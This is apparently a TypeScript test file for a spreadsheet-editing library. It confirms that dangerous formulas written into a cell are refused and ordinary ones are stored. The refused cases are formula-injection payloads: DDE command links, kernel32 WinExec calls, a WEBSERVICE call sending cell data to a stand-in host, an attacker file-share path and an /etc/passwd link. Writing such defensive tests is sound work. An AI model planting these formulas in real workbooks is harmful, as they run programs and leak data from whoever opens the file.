// Formulas that would run a program, fetch from the network or open a file share the moment a
// spreadsheet program opens the workbook are never stored; ordinary ones are.

import { describe, expect, it } from 'vitest';

import { createBlankXlsxPackage } from '../index.js';
import { applyXlsxEdits } from '../ops/edit-handlers.js';

async function setFormula(formula: string) {
  const book = await createBlankXlsxPackage();
  return applyXlsxEdits(book, [
    { op: 'set_cells', sheet: 0, cells: [{ ref: 'A1', value: formula }] },
  ]);
}

describe('formulas written into a cell', () => {
  it.each([
    ["=cmd|' /c calc'!A0", 'a DDE link'],
    ['=MSEXCEL|\\..\\..\\..\\Windows\\System32\\cmd.exe\'!\'', 'a DDE link'],
    ['=CALL("kernel32","WinExec","JCJ","calc",0)', 'runs a program'],
    ['=REGISTER.ID("kernel32","WinExec")', 'runs a program'],
    ['=1+WEBSERVICE("http://example.test/?"&A2)', 'reaches the network'],
    ["='\\\\attacker\\share\\[book.xlsx]Sheet1'!A1", 'file share'],
    ['=HYPERLINK("file:///etc/passwd","open")', 'local file'],
  ])('%s is refused', async (formula, why) => {
    const result = await setFormula(formula);
    expect(result.rejected).toHaveLength(1);
    expect(result.rejected[0]?.reason).toContain(why);
    expect(result.applied).toBe(0);
  });

  it.each(['=SUM(A2:A9)', '="a|b"&B1', '=CONCAT("call(", A2)', '=HYPERLINK("https://example.test")', '=RECALL(1)'])(
    '%s is stored',
    async (formula) => {
      const result = await setFormula(formula);
      expect(result.rejected).toEqual([]);
    },
  );
}); // prettier-ignore
